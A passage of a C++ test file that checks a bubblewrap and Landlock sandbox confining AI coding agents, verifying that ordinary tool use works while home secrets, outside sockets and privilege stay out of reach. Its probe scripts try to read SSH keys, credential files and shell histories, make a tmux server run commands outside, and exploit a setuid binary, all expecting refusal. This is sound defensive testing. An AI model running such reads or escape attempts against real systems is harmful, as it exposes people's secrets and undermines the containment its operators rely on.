      EXPECT_FALSE(fs::exists(codex / "sessions/2026"));
    }
  }
}

// In a fresh home (in the shared temporary folder, without ~/.npm), `npm install`
// works inside: its cache is the agent's own, made when missing, and nothing of it is
// in the home afterwards.
// (npm's own writes as both users are in the probe above; this one runs npm once.)
TEST(WallUnderBubblewrap, NpmInstallWorksInAFreshHome) {
  REQUIRE_BWRAP();
  if (!fs::exists("/usr/bin/npm")) GTEST_SKIP() << "npm is not installed";
  WallHome at;
  at.dir.write("home/Documents/project/package.json",
               R"({"name": "project", "version": "1.0.0", "dependencies": {"dep": "file:./dep"}})");
  at.dir.write("home/Documents/project/dep/package.json", R"({"name": "dep", "version": "1.0.0"})");
  const supervise::Ended ended = walled(
      at, wall_runs().front(), at.reach(Agent::codex), "/bin/sh",
      {"-c", "cd \"$1\" && npm install --offline --no-audit --no-fund >/dev/null 2>&1 && echo installed", "probe",
       at.workspace.string()});
  EXPECT_EQ(ended.out.text, "installed\n") << ended.err.text;
  EXPECT_TRUE(fs::exists(at.workspace / "node_modules/dep/package.json"));
  EXPECT_FALSE(fs::exists(at.home / ".npm"));
  EXPECT_TRUE(fs::is_directory(at.caches / "codex/.npm"));
}

// Tools installed in the home the usual ways run inside: a pipx tool and one of `uv
// tool install` (links in `~/.local/bin` into their virtual environments, whose
// interpreter is a link into uv's own Python), and an npm package installed with a
// prefix in the home (a link into its `node_modules`); each link's package comes
// along, read-only, and nothing else of the folders around them: another
// environment, pipx's shared folder, uv's credentials (its store of Pythons is a
// toolchain home, given whole).
TEST(WallUnderBubblewrap, ToolsInstalledInTheHomeRun) {
  REQUIRE_BWRAP();
  for (const WallRun& run : wall_runs()) {
    SCOPED_TRACE(run.who);
    WallHome at;
    const fs::path share = at.home / ".local/share";
    const fs::path python = share / "uv/python/cpython-3.12-linux/bin/python3.12";
    const fs::path black = share / "pipx/venvs/black";
    const fs::path ruff = share / "uv/tools/ruff";
    const fs::path npm = at.home / ".npm-global";
    at.dir.write("home/.local/share/uv/python/cpython-3.12-linux/lib/stdlib.txt", "stdlib");
    at.dir.write("home/.local/share/uv/python/cpython-3.12-linux/lib/python3.12/os.py", "");
    for (const fs::path& venv : {black, ruff})
      at.dir.write((venv.lexically_relative(at.root) / "pyvenv.cfg").string(), "");
    at.dir.write("home/.local/share/uv/python/cpython-3.12-linux/bin/python3.12",
                 fmt::format("#!/bin/sh\necho \"$1 ran with $(cat '{}') and $(cat \"$2\")\"\n",
                             (python.parent_path().parent_path() / "lib/stdlib.txt").string()));
    at.dir.write("home/.local/share/pipx/venvs/black/lib/site.txt", "black's site");
    at.dir.write("home/.local/share/pipx/venvs/black/bin/black",
                 fmt::format("#!/bin/sh\nexec '{0}/bin/python' black '{0}/lib/site.txt'\n", black.string()));
    fs::create_symlink(python, black / "bin/python");
    at.dir.write("home/.local/share/uv/tools/ruff/lib/site.txt", "ruff's site");
    at.dir.write("home/.local/share/uv/tools/ruff/bin/ruff",
                 fmt::format("#!/bin/sh\nexec '{0}/bin/python' ruff '{0}/lib/site.txt'\n", ruff.string()));
    fs::create_symlink("../../../python/cpython-3.12-linux/bin/python3.12", ruff / "bin/python");
    at.dir.write("home/.npm-global/lib/node_modules/tool/data.txt", "tool's data");
    at.dir.write("home/.npm-global/lib/node_modules/tool/bin/cli.sh",
                 fmt::format("#!/bin/sh\necho \"tool ran with $(cat '{}')\"\n",
                             (npm / "lib/node_modules/tool/data.txt").string()));
    for (const char* other :
         {"home/.local/share/pipx/venvs/other/secret.txt", "home/.local/share/pipx/shared/secret.txt",
          "home/.local/share/uv/credentials/credentials.toml", "home/.local/share/uv/tools/other/secret.txt"}) {
      at.dir.write(other, "SECRET\n");
    }
    fs::create_symlink(black / "bin/black", at.home / ".local/bin/black");
    fs::create_symlink("../share/uv/tools/ruff/bin/ruff", at.home / ".local/bin/ruff");
    fs::create_directories(npm / "bin");
    fs::create_symlink("../lib/node_modules/tool/bin/cli.sh", npm / "bin/npm-tool");
    for (const auto& entry : fs::recursive_directory_iterator(at.home)) {
      if (!entry.is_symlink()) ::chmod(entry.path().c_str(), entry.is_directory() ? 0777 : 0755);
    }
    quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
    const std::string path = fmt::format("{}:{}:/usr/bin:/bin", (at.home / ".local/bin").string(),
                                         (npm / "bin").string());
    reach.environment = {{"PATH", path}};
    const std::string script =
        "PATH=\"$2\"; black; ruff; npm-tool; cat \"$1\"/pipx/venvs/other/secret.txt \"$1\"/pipx/shared/secret.txt "
        "\"$1\"/uv/credentials/credentials.toml \"$1\"/uv/tools/other/secret.txt 2>/dev/null; "
        "true";
    const supervise::Ended ended = walled(at, run, reach, "/bin/sh", {"-c", script, "probe", share.string(), path});
    EXPECT_EQ(
        ended.out.text,
        "black ran with stdlib and black's site\nruff ran with stdlib and ruff's site\ntool ran with tool's data\n")
        << ended.err.text;
  }
}

// The other usual layouts of a tool in PATH, each with this kernel's Landlock and one
// before its socket rule (where only what is given of the root is there): a chain of
// two links, a link into a Node installation outside the home, pyenv's shims in the
// home and outside it, `go install`, `cargo install`, npm with the prefix `~/.local`,
// nvm's Node, rustup's proxy, a Node installation and a Go root unpacked in the home,
// a tool unpacked in a version folder of its own or in one named for it, links into
// `~/.local/bin`, a toolchain variable that names `~/.local`, `~/bin` beside the home's
// `~/lib`, a link to a project's script and Homebrew in the home. Each runs; what lies
// beside it stays unread.
struct WallToolLayout {
  const char* name;
  // Made in the home: (path from the test's root, contents); executable.
  std::vector<std::pair<std::string, std::string>> files;
  // Links (path from the root, target as written).
  std::vector<std::pair<std::string, std::string>> links;
  // The PATH folders and variables (each "@" is the test's root).
  std::vector<std::string> path;
  std::vector<std::pair<std::string, std::string>> variables;
  std::string command;
  std::string expected;
  // Beside the tool, never read (from the root).
  std::vector<std::string> beside;
};

TEST(WallUnderBubblewrap, EachUsualLayoutOfAToolRunsAndNothingBesideIt) {
  REQUIRE_BWRAP();
  const std::string version =
      "#!/bin/sh\nv=$(cat \"$(dirname \"$0\")/../version\"); exec \"$(dirname \"$0\")/../versions/$v/bin/python\" \"$@\"\n";
  const std::vector<WallToolLayout> cases = {
      {"a chain of two links",
       {{"home/.local/share/pipx/venvs/poetry/bin/poetry",
         "#!/bin/sh\ncat \"$(dirname \"$(readlink -f \"$0\")\")/../lib/ran.txt\"\n"},
        {"home/.local/share/pipx/venvs/poetry/lib/ran.txt", "poetry ran\n"},
        {"home/.local/share/pipx/venvs/poetry/pyvenv.cfg", "home = /usr/bin\n"}},
       {{"home/bin/poetry", "../links/poetry"}, {"home/links/poetry", "../.local/share/pipx/venvs/poetry/bin/poetry"}},
       {"@/home/bin"},
       {},
       "poetry",
       "poetry ran\n",
       {"home/links/secret.txt", "home/.local/share/pipx/secret.txt"}},
      {"a link into a Node installation outside the home",
       {{"opt/node/bin/node",
         "#!/bin/sh\ncat \"$(dirname \"$(readlink -f \"$0\")\")/../lib/node_modules/npm/ran.txt\"\n"},
        {"opt/node/lib/node_modules/npm/ran.txt", "node ran\n"}},
       {{"home/.local/bin/node", "@/opt/node/bin/node"}},
       {"@/home/.local/bin"},
       {},
       "node",
       "node ran\n",
       {"opt/secret.txt", "opt/other/secret.txt"}},
      {"pyenv's shims in the home",
       {{"home/.pyenv/shims/python", version},
        {"home/.pyenv/version", "3.12.1"},
        {"home/.pyenv/versions/3.12.1/bin/python", "#!/bin/sh\necho python 3.12.1 ran \"$@\"\n"}},
       {},
       {"@/home/.pyenv/shims"},
       {{"PYENV_ROOT", "@/home/.pyenv"}},
       "python -V",
       "python 3.12.1 ran -V\n",
       {"home/.pyenv-secret.txt"}},
      {"pyenv's shims outside the home",
       {{"pyenv/shims/python", version},
        {"pyenv/version", "3.11.9"},
        {"pyenv/versions/3.11.9/bin/python", "#!/bin/sh\necho python 3.11.9 ran \"$@\"\n"}},
       {},
       {"@/pyenv/shims"},
       {{"PYENV_ROOT", "@/pyenv"}},
       "python -V",
       "python 3.11.9 ran -V\n",
       {"secret.txt"}},
      {"uv's Python reached through the link of its minor version",
       {{"home/.local/share/uv/tools/ruff/bin/ruff",
         "#!/bin/sh\nexec \"$(dirname \"$(readlink -f \"$0\")\")/python\"\n"},
        {"home/.local/share/uv/python/cpython-3.12.8-linux/bin/python3.12",
         "#!/bin/sh\ncat \"$(dirname \"$(readlink -f \"$0\")\")/../lib/ran.txt\"\n"},
        {"home/.local/share/uv/python/cpython-3.12.8-linux/lib/ran.txt", "ruff ran\n"},
        {"home/.local/share/uv/python/cpython-3.12.8-linux/lib/python3.12/os.py", ""},
        {"home/.local/share/uv/tools/ruff/pyvenv.cfg", "home = /usr/bin\n"}},
       {{"home/.local/share/uv/python/cpython-3.12-linux", "cpython-3.12.8-linux"},
        {"home/.local/share/uv/tools/ruff/bin/python",
         "@/home/.local/share/uv/python/cpython-3.12-linux/bin/python3.12"},
        {"home/.local/bin/ruff", "../share/uv/tools/ruff/bin/ruff"}},
       {"@/home/.local/bin"},
       {},
       "ruff",
       "ruff ran\n",
       {"home/.local/share/uv/secret.txt", "home/.local/share/uv/credentials/credentials.toml"}},
      {"go install",
       {{"home/go/bin/hello", "#!/bin/sh\necho hello ran\n"}},
       {},
       {"@/home/go/bin"},
       {},
       "hello",
       "hello ran\n",
       {"home/go/secret.txt"}},
      {"cargo install",
       {{"home/.cargo/bin/rg", "#!/bin/sh\necho rg ran\n"}},
       {},
       {"@/home/.cargo/bin"},
       {},
       "rg",
       "rg ran\n",
       {"home/.cargo/secret.txt"}},
      {"npm with the prefix ~/.local",
       {{"home/.local/lib/node_modules/eslint/bin/eslint.js",
         "#!/bin/sh\ncat \"$(dirname \"$(readlink -f \"$0\")\")/../data.txt\"\n"},
        {"home/.local/lib/node_modules/eslint/data.txt", "eslint ran\n"}},
       {{"home/.local/bin/eslint", "../lib/node_modules/eslint/bin/eslint.js"}},
       {"@/home/.local/bin"},
       {},
       "eslint",
       "eslint ran\n",
       {"home/.local/share/secret.txt"}},
      {"nvm's Node",
       {{"home/.nvm/versions/node/v20.11.1/bin/node",
         "#!/bin/sh\ncat \"$(dirname \"$0\")/../lib/node_modules/npm/ran.txt\"\n"},
        {"home/.nvm/versions/node/v20.11.1/lib/node_modules/npm/ran.txt", "node ran\n"},
        {"home/.nvm/alias/default", "20\n"}},
       {},
       {"@/home/.nvm/versions/node/v20.11.1/bin"},
       {{"NVM_DIR", "@/home/.nvm"}, {"NVM_BIN", "@/home/.nvm/versions/node/v20.11.1/bin"}},
       "node",
       "node ran\n",
       {"home/secret.txt"}},
      {"rustup's proxy and toolchain",
       {{"home/.cargo/bin/cargo",
         "#!/bin/sh\nexec \"$RUSTUP_HOME/toolchains/stable-x86_64-unknown-linux-gnu/bin/cargo\" \"$@\"\n"},
        {"home/.rustup/settings.toml", "default_toolchain = \"stable\"\n"},
        {"home/.rustup/toolchains/stable-x86_64-unknown-linux-gnu/bin/cargo",
         "#!/bin/sh\ncat \"$(dirname \"$0\")/../lib/rustlib/ran.txt\"\n"},
        {"home/.rustup/toolchains/stable-x86_64-unknown-linux-gnu/lib/rustlib/ran.txt", "cargo ran\n"}},
       {},
       {"@/home/.cargo/bin"},
       {{"RUSTUP_HOME", "@/home/.rustup"}, {"CARGO_HOME", "@/home/.cargo"}},
       "cargo",
       "cargo ran\n",
       {"home/.cargo/credentials.toml", "home/secret.txt"}},
      {"a Node installation unpacked in the home",
       {{"home/.local/opt/node-v20.11.1-linux-x64/bin/node",
         "#!/bin/sh\ncat \"$(dirname \"$(readlink -f \"$0\")\")/../lib/node_modules/npm/ran.txt\"\n"},
        {"home/.local/opt/node-v20.11.1-linux-x64/lib/node_modules/npm/ran.txt", "node ran\n"}},
       {{"home/bin/node", "@/home/.local/opt/node-v20.11.1-linux-x64/bin/node"}},
       {"@/home/bin"},
       {},
       "node",
       "node ran\n",
       {"home/.local/share/fish/fish_history"}},
      {"a Go root in the home",
       {{"home/sdk/go1.22.1/bin/go", "#!/bin/sh\ncat \"$(dirname \"$(readlink -f \"$0\")\")/../src/fmt/ran.txt\"\n"},
        {"home/sdk/go1.22.1/pkg/tool/linux_amd64/compile", ""},
        {"home/sdk/go1.22.1/src/fmt/ran.txt", "go ran\n"}},
       {{"home/bin/go", "@/home/sdk/go1.22.1/bin/go"}},
       {"@/home/bin"},
       {},
       "go",
       "go ran\n",
       {"home/sdk/secret.txt"}},
      // A tool unpacked as a version folder of its own, reached through links, finds
      // its own files; nothing of the person's around it is there.
      {"a tool unpacked in a version folder of its own",
       {{"home/.local/opt/tool/1.2/bin/tool",
         "#!/bin/sh\ncat \"$(dirname \"$(readlink -f \"$0\")\")/../share/tool/ran.txt\"\n"},
        {"home/.local/opt/tool/1.2/share/tool/ran.txt", "tool ran\n"}},
       {{"home/.local/opt/tool/current", "1.2"}, {"home/bin/tool", "@/home/.local/opt/tool/current/bin/tool"}},
       {"@/home/bin"},
       {},
       "tool",
       "tool ran\n",
       {"home/.local/opt/other/secret.txt", "home/.local/share/fish/fish_history"}},
      // A link to a program of `~/.local/bin`, with a user site in `~/.local/lib` (what
      // `pip install --user` leaves) or a whole Python unpacked into `~/.local`: the
      // program runs, and nothing else of `~/.local` is there (a shell's history with a
      // key, what `~/.local/state` keeps, a notebook server's token).
      {"a link into ~/.local/bin beside a user site",
       {{"home/.local/bin/hello", "#!/bin/sh\necho hello ran\n"},
        {"home/.local/lib/python3.11/site-packages/x.py", ""}},
       {{"home/bin/hi", "@/home/.local/bin/hello"}},
       {"@/home/bin"},
       {},
       "hi",
       "hello ran\n",
       {"home/.local/share/fish/fish_history", "home/.local/state/zsh/history",
        "home/.local/share/jupyter/runtime/jpserver-7.json"}},
      {"a link into ~/.local/bin beside a Python unpacked into ~/.local",
       {{"home/.local/bin/hello", "#!/bin/sh\necho hello ran\n"},
        {"home/.local/bin/python3.11", "#!/bin/sh\n"},
        {"home/.local/lib/python3.11/os.py", ""}},
       {{"home/bin/hi", "@/home/.local/bin/hello"}},
       {"@/home/bin"},
       {},
       "hi",
       "hello ran\n",
       {"home/.local/share/fish/fish_history", "home/.local/state/zsh/history",
        "home/.local/share/jupyter/runtime/jpserver-7.json"}},
      // A toolchain variable that names `~/.local` itself (Deno's installer put in
      // `~/.local/bin`): the program runs, and nothing else of `~/.local` is there.
      {"a toolchain variable that names ~/.local",
       {{"home/.local/bin/deno", "#!/bin/sh\necho deno ran\n"}},
       {},
       {"@/home/.local/bin"},
       {{"DENO_INSTALL", "@/home/.local"}},
       "deno",
       "deno ran\n",
       {"home/.local/share/fish/fish_history", "home/.local/share/jupyter/runtime/jpserver-7.json"}},
      // A program of the home's own `~/bin`, and one a link there leads to in a
      // project's folder: neither the home's `~/lib` nor the project's `.env` is there.
      {"a program in ~/bin and a link to a project's script",
       {{"home/bin/tool", "#!/bin/sh\necho tool ran\n"}, {"home/work/app/deploy.sh", "#!/bin/sh\necho deploy ran\n"}},
       {{"home/bin/deploy", "@/home/work/app/deploy.sh"}},
       {"@/home/bin"},
       {},
       "tool; deploy",
       "tool ran\ndeploy ran\n",
       {"home/lib/notes.txt", "home/work/app/.env"}},
      // A tool unpacked in a folder named for it, without a version, finds its own
      // files; a folder of the person's named like a version holds notes beside a
      // `bin`, and is not given.
      {"a tool unpacked in ~/opt/NAME and a version-named folder of the person's",
       {{"home/opt/other/bin/other",
         "#!/bin/sh\ncat \"$(dirname \"$(readlink -f \"$0\")\")/../share/other/ran.txt\"\n"},
        {"home/opt/other/share/other/ran.txt", "other ran\n"},
        {"home/1.0/bin/v1", "#!/bin/sh\necho v1 ran\n"},
        {"home/1.0/lib/data", ""}},
       {{"home/bin/other", "@/home/opt/other/bin/other"}, {"home/bin/v1", "@/home/1.0/bin/v1"}},
       {"@/home/bin"},
       {},
       "other; v1",
       "other ran\nv1 ran\n",
       {"home/1.0/notes.txt", "home/opt/secret.txt"}},
      // Homebrew in the home (with a Node among its kegs): its program runs with its
      // keg's files; what the person's services keep in its `var` is not there.
      {"Homebrew in ~/.linuxbrew",
       {{"home/.linuxbrew/Cellar/jq/1.7/bin/jq",
         "#!/bin/sh\ncat \"$(dirname \"$(readlink -f \"$0\")\")/../share/jq/ran.txt\"\n"},
        {"home/.linuxbrew/Cellar/jq/1.7/share/jq/ran.txt", "jq ran\n"},
        {"home/.linuxbrew/Cellar/jq/1.7/INSTALL_RECEIPT.json", "{}\n"},
        {"home/.linuxbrew/lib/node_modules/npm/package.json", "{}\n"}},
       {{"home/.linuxbrew/bin/jq", "../Cellar/jq/1.7/bin/jq"}},
       {"@/home/.linuxbrew/bin"},
       {},
       "jq",
       "jq ran\n",
       {"home/.linuxbrew/var/postgresql@14/PG_VERSION"}},
  };
  for (const auto& [run, landlock] : wall_runs_by_version()) {
    for (const WallToolLayout& c : cases) {
      SCOPED_TRACE(fmt::format("{}, {}, {}", c.name, run.who,
                               landlock ? "Landlock before its socket rule" : "this kernel's Landlock"));
      WallHome at;
      const auto rooted = [&at](std::string text) {
        for (std::size_t found = text.find('@'); found != std::string::npos; found = text.find('@', found)) {
          text.replace(found, 1, at.root.string());
          found += at.root.string().size();
        }
        return text;
      };
      for (const auto& [file, text] : c.files) at.dir.write(file, text);
      for (const std::string& file : c.beside) at.dir.write(file, "SECRET\n");
      for (const auto& [link, target] : c.links) {
        fs::create_directories((at.root / link).parent_path());
        fs::create_symlink(rooted(target), at.root / link);
      }
      for (const auto& entry : fs::recursive_directory_iterator(at.root)) {
        if (!entry.is_symlink() && !quorb_boundary::boundary::within(entry.path(), at.folder.path())) {
          ::chmod(entry.path().c_str(), entry.is_directory() ? 0777 : 0755);
        }
      }
      std::string path;
      for (const std::string& folder : c.path) path += rooted(folder) + ":";
      path += "/usr/bin:/bin";
      quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
      reach.environment = {{"PATH", path}};
      for (const auto& [name, value] : c.variables) reach.environment.emplace_back(name, rooted(value));
      quorb_boundary::wall::Scene scene = at.scene();
      std::string script = "export PATH=\"$1\"; cd /; " + c.command + "; shift; cat \"$@\" 2>/dev/null; true";
      std::vector<std::string> arguments = {"-c", script, "probe", path};
      for (const std::string& file : c.beside) arguments.push_back((at.root / file).string());
      for (const auto& [name, value] : c.variables) script = "export " + name + "=" + rooted(value) + "; " + script;
      arguments[1] = script;
      const supervise::Ended ended = walled_in(at, run, scene, at.system(landlock), reach, "/bin/sh", arguments);
      EXPECT_EQ(ended.out.text, c.expected) << ended.err.text;
    }
  }
}

// A home that is a link (to the folder that holds it), or owned by another account:
// the agent is given of it what it is given of any home, and reads none of its
// secrets.
TEST(WallUnderBubblewrap, AHomeThatIsALinkOrAnothersIsGivenAsAnyHome) {
  REQUIRE_BWRAP();
  for (const auto& [run, landlock] : wall_runs_by_version()) {
    for (const bool linked : {true, false}) {
      SCOPED_TRACE(fmt::format("{}, {}, {}", linked ? "a link" : "another's", run.who,
                               landlock ? "Landlock before its socket rule" : "this kernel's Landlock"));
      WallHome at;
      fs::path home = at.home;
      if (linked) {
        home = at.root / "home-link";
        fs::create_symlink(at.home, home);
      } else {
        for (const auto& entry : fs::recursive_directory_iterator(at.home))
          (void)::lchown(entry.path().c_str(), 1234, 1234);
        (void)::lchown(at.home.c_str(), 1234, 1234);
      }
      // (The scene names each home by its real path, as `scene_of` does; the run's
      // paths go through the link.)
      const quorb_boundary::wall::Scene scene = at.scene();
      const quorb_boundary::privacy::System system = at.system(landlock);
      quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
      const fs::path workspace = home / "Documents/project";
      reach.allowed = {{workspace, true}};
      reach.workspace = workspace;
      std::erase_if(reach.environment, [](const auto& variable) { return variable.first == "PATH"; });
      reach.environment.emplace_back("PATH", (home / ".local/bin").string() + ":/usr/bin:/bin");
      const std::string script =
          R"(h="$1"; PATH="$h/.local/bin:$PATH"; cat "$h/.ssh/id_ed25519" "$h/Documents/letter.txt" 2>/dev/null; tool
echo made > "$h/Documents/project/made.txt" && echo workspace=written; cat "$h/Documents/project/main.c")";
      const supervise::Ended ended = walled_in(at, run, scene, system, reach, "/bin/sh",
                                               {"-c", script, "probe", home.string()});
      EXPECT_EQ(ended.out.text, "tool ran\nworkspace=written\nint main;\n") << ended.err.text;
    }
  }
}

// The agent's ordinary work inside, as each user and with each Landlock: a temporary
// file, a lock shared between processes (in the sandbox's own `/dev/shm`), a virtual
// environment with pip in the workspace, and a server on loopback it then reaches.
TEST(WallUnderBubblewrap, TheAgentsOrdinaryWorkWorks) {
  REQUIRE_BWRAP();
  if (!fs::exists("/usr/bin/python3")) GTEST_SKIP() << "python3 is not installed";
  struct Case {
    const char* what;
    std::string script;  // run in the workspace; prints "ok" when the work was done
  };
  const std::vector<Case> cases = {
      {"mktemp", "f=$(mktemp) && echo x > \"$f\" && d=$(mktemp -d) && touch \"$d/a\" && echo ok"},
      {"a lock shared between processes",
       "/usr/bin/python3 -c 'import multiprocessing as m; l = m.Lock(); l.acquire(); l.release(); print(\"ok\")'"},
      {"pip in a virtual environment",
       "/usr/bin/python3 -m venv venv >/dev/null && venv/bin/pip --version >/dev/null && echo ok"},
      {"a loopback server", "/usr/bin/python3 -c 'import socket, threading\n"
                            "s = socket.socket(); s.bind((\"127.0.0.1\", 0)); s.listen()\n"
                            "threading.Thread(target=lambda: s.accept()[0].sendall(b\"ok\\n\"), daemon=True).start()\n"
                            "c = socket.create_connection(s.getsockname()); print(c.makefile().readline().strip())'"},
  };
  for (const auto& [run, landlock] : wall_runs_by_version()) {
    for (const Case& c : cases) {
      SCOPED_TRACE(fmt::format("{}, {}, {}", c.what, run.who,
                               landlock ? "Landlock before its socket rule" : "this kernel's Landlock"));
      WallHome at;
      const supervise::Ended ended = walled_in(at, run, at.scene(), at.system(landlock), at.reach(Agent::codex),
                                               "/bin/sh",
                                               {"-c", "cd \"$1\" && " + c.script, "work", at.workspace.string()});
      EXPECT_EQ(ended.out.text, "ok\n") << ended.err.text;
    }
  }
}

// A set-uid program the agent makes in its workspace raises no privilege inside:
// every writable place is mounted nosuid.
TEST(WallUnderBubblewrap, ASetUidFileInAWritablePlaceRaisesNoPrivilege) {
  REQUIRE_BWRAP();
  if (::geteuid() != 0 || !fs::exists("/usr/bin/setpriv")) GTEST_SKIP() << "needs root to make a set-uid-root file";
  const WallRun nobody = wall_runs().back();
  WallHome at;
  const fs::path ids = at.workspace / "ids";
  fs::copy_file("/usr/bin/id", ids);
  ASSERT_EQ(::chown(ids.c_str(), 0, 0), 0);
  ASSERT_EQ(::chmod(ids.c_str(), 04755), 0);
  const supervise::Ended ended = walled(
      at, nobody, at.reach(Agent::codex), "/bin/sh",
      {"-c", "echo euid=$(\"$1\" -u); grep -c \" $2 .*nosuid\" /proc/self/mountinfo | sed 's/^/nosuid=/'", "probe",
       ids.string(), at.workspace.string()});
  EXPECT_EQ(ended.out.text, "euid=65534\nnosuid=1\n") << ended.err.text;
}

// Nothing the wall needs is made on this computer: a hooks folder missing in the
// workspace's Git folder is one the agent may make in its own copy of that folder,
// and the repository's stays without one; a missing program folder of the agent's
// own is one in the home's layer, read-only, and nothing is made for it here.
TEST(WallUnderBubblewrap, NoMountPointTheWallMadeStaysOnTheHost) {
  REQUIRE_BWRAP();
  WallHome at;
  boundary_tests::git(at.workspace, {"init", "-q"});
  fs::remove_all(at.workspace / ".git/hooks");
  const fs::path hooks = at.workspace / ".git/hooks";
  fs::create_directories(at.home / ".claude");
  const supervise::Ended ended = walled(
      at, wall_runs().front(), at.reach(Agent::claude), "/bin/sh",
      {"-c",
       "for f in \"$1/x\" \"$2/.claude/local/x\"; do mkdir -p \"$f\" 2>/dev/null && echo made || echo refused; done",
       "probe", hooks.string(), at.home.string()});
  EXPECT_EQ(ended.out.text, "made\nrefused\n") << ended.err.text;
  EXPECT_FALSE(fs::exists(hooks));
  EXPECT_FALSE(fs::exists(at.home / ".claude/local"));
  { const quorb_boundary::wall::Folder gone = std::move(at.folder); }
  EXPECT_FALSE(fs::exists(hooks));
  EXPECT_FALSE(fs::exists(at.home / ".claude/local"));
}

// No socket of a service outside: a path socket in the shared temporary folder, in
// the runtime folder or of an engine, an abstract socket made outside, a key of the
// outside session, a signal to a process outside the program's own; the bridge's
// socket and a loopback listener still answer.
TEST(WallUnderBubblewrap, NoSocketOfAnOutsideServiceIsReached) {
  REQUIRE_BWRAP();
  const std::string name = fmt::format("pbx-wall-{}", ::getpid());
  ASSERT_TRUE(test_support::add_session_key(name));
  const auto abstract = test_support::Listener::abstract(name);
  auto tcp = test_support::Listener::loopback();
  ASSERT_TRUE(tcp.listening());
  const int port = tcp.port();
  for (const WallRun& run : wall_runs()) {
    SCOPED_TRACE(run.who);
    WallHome at;
    const auto shared = test_support::Listener::at(at.root / "outside.sock");
    const auto runtime = test_support::Listener::at(at.runtime / "bus");
    const auto engine = test_support::Listener::at(at.engine / "containerd.sock");
    const auto bridge = test_support::Listener::at(at.sockets / "hook.sock");
    ASSERT_TRUE(abstract.listening() && shared.listening() && runtime.listening() && engine.listening() &&
                bridge.listening());
    const std::vector<std::string> probes = {"shared_tmp=unix:" + (at.root / "outside.sock").string(),
                                             "runtime=unix:" + (at.runtime / "bus").string(),
                                             "engine=unix:" + (at.engine / "containerd.sock").string(),
                                             "abstract=abstract:" + name,
                                             "key=key:" + name,
                                             "bridge=unix:" + (at.sockets / "hook.sock").string()};
    if (run.before.empty()) {
      // Outside the wall the probe reaches each, so the test would see a fault.
      platform::process::Command outside(test_support::reach_probe_program);
      outside.args(probes);
      EXPECT_EQ(boundary_tests::run(std::move(outside)).out.text,
                "shared_tmp=reached\nruntime=reached\nengine=reached\nabstract=reached\nkey=reached\nbridge=reached\n");
    }
    std::vector<std::string> arguments = {
        "-c", fmt::format("\"$@\"; bash -c 'exec 3<>/dev/tcp/127.0.0.1/{}' && echo loopback=reached", port), "probe",
        test_support::reach_probe_program};
    arguments.insert(arguments.end(), probes.begin(), probes.end());
    arguments.push_back("signal=signal:1");
    // The probe is handed in as the folder of a program the program runs, wherever
    // the build put it.
    quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
    reach.readable = {fs::path(test_support::reach_probe_program).parent_path()};
    const supervise::Ended ended = walled(at, run, reach, "/bin/sh", arguments);
    EXPECT_EQ(ended.out.text,
              "shared_tmp=refused\nruntime=refused\nengine=refused\nabstract=refused\nkey=refused\nbridge=reached\n"
              "signal=refused\nloopback=reached\n")
        << ended.err.text;
  }
}

// A tmux server and a plain listener at path sockets in folders no rule names (in
// the home, and under folders like /srv and /opt, seen through the root): Landlock's
// socket rule keeps the program from both and, on a kernel before it, so do the
// entry's mounts over the host's sockets; no command it sends runs outside. It still
// reaches the hook bridge and a server it starts itself.
TEST(WallUnderBubblewrap, NoServerAtAPathSocketOutsideTheRunIsReached) {
  REQUIRE_BWRAP();
  if (!fs::exists("/usr/bin/tmux")) GTEST_SKIP() << "tmux is not installed";
  for (const WallRun& run : wall_runs()) {
    for (const std::optional<int>& landlock : boundary_tests::landlock_versions()) {
      SCOPED_TRACE(
          fmt::format("{}, {}", run.who, landlock ? "Landlock before its socket rule" : "this kernel's Landlock"));
      WallHome at;
      const fs::path srv = at.root / "srv/tmux";
      const fs::path opt = at.root / "opt/app";
      const fs::path in_home = at.home / "servers";
      for (const fs::path& folder : {srv, opt, in_home}) {
        fs::create_directories(folder);
        for (fs::path up = folder; up != at.root; up = up.parent_path()) ::chmod(up.c_str(), 0777);
      }
      auto home_listener = test_support::Listener::at(in_home / "listen.sock");
      auto opt_listener = test_support::Listener::at(opt / "listen.sock");
      const auto bridge = test_support::Listener::at(at.sockets / "hook.sock");
      ASSERT_TRUE(home_listener.listening() && opt_listener.listening() && bridge.listening());
      const fs::path socket = srv / "tmux.sock";
      const auto tmux = [&](const std::vector<std::string>& words) {
        return boundary_tests::tmux(run.before, socket, words);
      };
      ASSERT_TRUE(tmux({"new-session", "-d", "/bin/sleep 600"}));
      // Outside the wall the server runs what it is asked, so the test would see a fault.
      ASSERT_TRUE(tmux({"run-shell", fmt::format("echo outside > '{}'", (at.root / "outside-marker").string())}));
      EXPECT_TRUE(fs::exists(at.root / "outside-marker"));
      const fs::path marker = at.root / "tmux-marker";

      quorb_boundary::wall::Scene scene = at.scene();
      scene.temporary = {};
      quorb_boundary::privacy::System system = at.system();
      if (landlock) system.landlock_abi = [v = *landlock] { return v; };
      const std::string own = (at.workspace / "own.sock").string();
      std::vector<std::string> arguments = {
          "-c",
          "if /usr/bin/tmux -S \"$1\" run-shell \"echo inside > '$2'\" >/dev/null 2>&1; then echo tmux=reached; "
          "else echo tmux=refused; fi\nshift 2\n" +
              std::string(boundary_tests::own_server_script),
          "probe",
          socket.string(),
          marker.string(),
          (at.workspace / "server").string(),
          test_support::line_server_program,
          own,
          test_support::reach_probe_program,
          "home=unix:" + (in_home / "listen.sock").string(),
          "opt=unix:" + (opt / "listen.sock").string(),
          "bridge=unix:" + (at.sockets / "hook.sock").string(),
          "own=unix:" + own};
      // The probes lie in the build folder, which is not in sight where the root is given.
      quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
      reach.readable = {fs::path(test_support::line_server_program).parent_path(),
                        fs::path(test_support::reach_probe_program).parent_path()};
      const supervise::Ended ended = walled_in(at, run, scene, system, reach, "/bin/sh", arguments);
      EXPECT_TRUE(tmux({"kill-server"}));
      EXPECT_EQ(ended.out.text, "tmux=refused\nhome=refused\nopt=refused\nbridge=reached\nown=reached\n")
          << ended.err.text;
      EXPECT_FALSE(fs::exists(marker)) << "the terminal server ran the program's command outside";
      EXPECT_FALSE(home_listener.reached());
      EXPECT_FALSE(opt_listener.reached());
    }
  }
}

// A server that starts listening at a path after the program started, or starts
// again at the path of one that was there, is out of its reach too: on a kernel
// before Landlock's socket rule the program sees only what it is given of the root,
// so that no such path is in its sight at all, and with the rule Landlock refuses.
